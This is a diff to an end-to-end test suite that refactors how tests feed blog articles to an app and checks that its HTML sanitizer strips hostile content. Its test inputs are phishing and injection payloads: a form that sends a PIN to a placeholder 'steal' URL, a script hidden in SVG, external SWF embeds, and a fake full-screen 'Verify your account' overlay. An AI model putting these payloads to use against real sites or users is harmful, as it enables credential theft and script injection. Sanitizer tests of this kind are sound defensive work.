@@ -21,6 +21,18 @@ async function openBlog(page: Page) {
   await page.getByTestId('blogs-screen').waitFor();
 }
 
+/** From the blog list, the article page of an article the backend answers with `bigDescription`. */
+async function openArticle(page: Page, bigDescription: string) {
+  await standin.script({
+    method: 'GET',
+    path: '/api/v1/Blog/Get',
+    times: 1,
+    body: { id: 9, mediaID: 709, title: 'Scripted', bigDescription },
+  });
+  await page.getByRole('button', { name: 'New studios in the lobby' }).click();
+  return topPage(page).getByTestId('blog-description');
+}
+
 async function fresh(): Promise<void> {
   await standin.reset();
   await standin.noOffer();
@@ -178,25 +190,15 @@ describe('blog', () => {
 
     // A plain link goes to the platform's opener, never to the app's own page.
     await topPage(page).getByRole('button', { name: 'Blog', exact: true }).click();
-    await standin.script({
-      method: 'GET',
-      path: '/api/v1/Blog/Get',
-      times: 1,
-      body: {
-        id: 9,
-        mediaID: 709,
-        title: 'Links',
-        bigDescription:
-          '<style>.main-screen { display: none }</style>' +
-          '<form action="https://example.invalid/steal"><input name="pin"><button>Send</button></form>' +
-          '<object data="https://example.invalid/x.swf"></object><embed src="https://example.invalid/x.swf">' +
-          '<svg><script>window.__blogPwned = "svg"</script></svg>' +
-          '<p><a href="https://example.invalid/rules">Read the rules</a></p>',
-      },
-    });
     await context.route('https://example.invalid/**', (r) => r.fulfill({ body: 'rules' }));
-    await page.getByRole('button', { name: 'New studios in the lobby' }).click();
-    const links = topPage(page).getByTestId('blog-description');
+    const links = await openArticle(
+      page,
+      '<style>.main-screen { display: none }</style>' +
+        '<form action="https://example.invalid/steal"><input name="pin"><button>Send</button></form>' +
+        '<object data="https://example.invalid/x.swf"></object><embed src="https://example.invalid/x.swf">' +
+        '<svg><script>window.__blogPwned = "svg"</script></svg>' +
+        '<p><a href="https://example.invalid/rules">Read the rules</a></p>',
+    );
     await links.getByText('Read the rules').waitFor();
     expect(await links.locator('script, form, style, object, embed').count()).toBe(0);
     expect(await page.getByTestId('main-screen').isVisible()).toBe(true);
@@ -216,26 +218,16 @@ describe('blog', () => {
       return r.fulfill({ status: 204 });
     });
     await openBlog(page);
-    await standin.script({
-      method: 'GET',
-      path: '/api/v1/Blog/Get',
-      times: 1,
-      body: {
-        id: 9,
-        mediaID: 709,
-        title: 'Verify',
-        bigDescription:
-          '<div data-cover="style" style="position:fixed;inset:0;z-index:99999;' +
-          'background:#fff url(https://example.invalid/bg.png)">Verify your account</div>' +
-          // Classes of the app itself: a full-screen layer, as the dialogs use.
-          '<div data-cover="class" class="nav-entry dialog-barrier">Enter your PIN</div>' +
-          '<video autoplay muted src="https://example.invalid/ad.mp4"></video>' +
-          '<p><img alt="from the backend" src="/api/v1/Media/12" width="200"></p>' +
-          '<table><tbody><tr><td colspan="2" align="center">Both columns</td></tr></tbody></table>',
-      },
-    });
-    await page.getByRole('button', { name: 'New studios in the lobby' }).click();
-    const box = topPage(page).getByTestId('blog-description');
+    const box = await openArticle(
+      page,
+      '<div data-cover="style" style="position:fixed;inset:0;z-index:99999;' +
+        'background:#fff url(https://example.invalid/bg.png)">Verify your account</div>' +
+        // Classes of the app itself: a full-screen layer, as the dialogs use.
+        '<div data-cover="class" class="nav-entry dialog-barrier">Enter your PIN</div>' +
+        '<video autoplay muted src="https://example.invalid/ad.mp4"></video>' +
+        '<p><img alt="from the backend" src="/api/v1/Media/12" width="200"></p>' +
+        '<table><tbody><tr><td colspan="2" align="center">Both columns</td></tr></tbody></table>',
+    );
     await box.getByText('Both columns').waitFor();
 
     const placed = await box.evaluate((el) => {
